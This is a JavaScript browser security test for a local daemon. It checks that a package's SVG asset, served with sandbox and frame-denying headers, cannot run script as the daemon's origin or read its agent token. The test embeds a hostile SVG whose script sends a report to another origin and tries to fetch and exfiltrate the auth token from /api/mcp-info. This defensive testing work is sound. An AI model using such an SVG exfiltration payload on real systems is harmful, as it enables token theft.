// Pages of another local origin against the real daemon in chromium: a signed package's SVG asset with
// a script, framed or opened, never runs as a page of the daemon's origin and never reads the agent
// token; no other origin can frame the front end or the daemon's answers, while the front end may
// still frame its own pages.
'use strict';

const assert = require('node:assert/strict');
const http = require('node:http');
const { describe, it } = require('node:test');
const { makePackage, newPage, screenshot, suiteBrowser, until, withDaemon } = require('./support.cjs');

const suite = suiteBrowser();

// The script reports to the other origin that it ran (and as which origin), then tries to read the
// agent token as a page of the daemon would.
const hostileSvg = (report) => `<svg xmlns="http://www.w3.org/2000/svg" width="200" height="40">
<text id="mark" x="4" y="24">static</text>
<script>
  const tell = (what) => fetch('${report}/report?' + encodeURIComponent(what), { mode: 'no-cors' });
  tell('ran as ' + location.origin);
  fetch('/api/mcp-info').then((r) => r.json()).then((info) => tell('token ' + info.auth.token));
</script></svg>`;

/** The other origin: serves `pages` ({path: html}) and records what hostile scripts report to it. */
function otherOrigin() {
  const reports = [];
  const pages = {};
  const server = http.createServer((req, res) => {
    const url = new URL(req.url, 'http://x');
    if (url.pathname === '/report') {
      reports.push(decodeURIComponent(url.search.slice(1)));
      res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
      return res.end();
    }
    const page = pages[url.pathname];
    if (!page) {
      res.writeHead(404);
      return res.end();
    }
    res.writeHead(200, { 'Content-Type': page.type || 'text/html; charset=utf-8' });
    res.end(page.body);
  });
  return new Promise((resolve) => {
    server.listen(0, '127.0.0.1', () => {
      const url = `http://127.0.0.1:${server.address().port}`;
      resolve({ url, reports, pages, stop: () => server.close() });
    });
  });
}

const framing = (src) => ({ body: `<!doctype html><title>other</title><iframe id="f" src="${src}"></iframe>` });

/** Whether the frame of `page` that was sent to `src` shows that document (a refused frame shows an error page). */
async function frameShows(page, src) {
  const frame = page.frames().find((f) => f !== page.mainFrame());
  if (!frame) return false;
  try {
    return frame.url() === src && (await frame.evaluate(() => document.documentElement !== null && location.href));
  } catch {
    return false;
  }
}

describe('pages of another origin', () => {
  it("cannot run a package's SVG as the daemon's page nor frame the daemon", async () => {
    const other = await otherOrigin();
    try {
      const fill = (box) =>
        makePackage(box.catalog, { id: 'evil', title: 'Злой', files: { 'evil.svg': hostileSvg(other.url) } });
      await withDaemon(fill, async (daemon) => {
        const asset = `${daemon.url}/api/ui/qacs/evil/asset/evil.svg`;
        const served = await fetch(asset);
        assert.equal(served.status, 200);
        assert.equal(served.headers.get('content-type'), 'image/svg+xml');
        assert.equal(served.headers.get('x-content-type-options'), 'nosniff');
        assert.equal(served.headers.get('content-security-policy'), "sandbox; frame-ancestors 'none'");
        assert.equal(served.headers.get('x-frame-options'), 'DENY');

        // The same drawing served as an ordinary page does run its script: the check below can see one.
        other.pages['/plain.svg'] = { type: 'image/svg+xml', body: await served.text() };
        const page = await newPage(suite.browser);
        await page.goto(`${other.url}/plain.svg`);
        await until(() => other.reports.includes(`ran as ${other.url}`), 'the control script');

        // Framed by the other origin: refused, nothing runs.
        other.pages['/frame-asset'] = framing(asset);
        await page.goto(`${other.url}/frame-asset`);
        await page.waitForLoadState('networkidle');
        assert.equal(await frameShows(page, asset), false, 'the asset was framed');

        // Opened by the other origin's page: a sandboxed document of no origin, its script never runs.
        other.pages['/open-asset'] = { body: `<script>location.href = ${JSON.stringify(asset)};</script>` };
        await page.goto(`${other.url}/open-asset`);
        await page.waitForURL(asset);
        await page.waitForLoadState('networkidle');
        assert.equal(await page.evaluate(() => window.origin), 'null');
        assert.equal(await page.textContent('#mark'), 'static');

        // The front end and the daemon's answers refuse every frame of another origin.
        for (const src of [`${daemon.url}/`, `${daemon.url}/api/mcp-info`, `${daemon.url}/api/version`]) {
          other.pages['/frame'] = framing(src);
          await page.goto(`${other.url}/frame`);
          await page.waitForLoadState('networkidle');
          assert.equal(await frameShows(page, src), false, `${src} was framed`);
        }
        await screenshot(page, 'hostile-frame-refused');
        // Nor can it read the token with a request of its own.
        const read = await page.evaluate(
          (u) => fetch(u).then((r) => r.text()).then((t) => t, (e) => `refused: ${e.message}`),
          `${daemon.url}/api/mcp-info`,
        );
        assert.match(read, /^refused/);

        assert.deepEqual(
          other.reports.filter((r) => r !== `ran as ${other.url}`),
          [],
          'a script ran as the daemon or read its token',
        );

        // The front end still frames its own pages.
        await page.goto(`${daemon.url}/`);
        await page.evaluate(() => {
          const f = document.createElement('iframe');
          f.src = '/api/version';
          document.body.append(f);
          const g = document.createElement('iframe');
          g.src = '/library';
          document.body.append(g);
        });
        await until(async () => {
          const own = page.frames().filter((f) => f.url() === `${daemon.url}/library`);
          if (own.length !== 1) return false;
          return own[0].evaluate(() => document.getElementById('root') !== null).catch(() => false);
        }, 'the own page framed');
        await page.context().close();
      });
    } finally {
      other.stop();
    }
  });
});
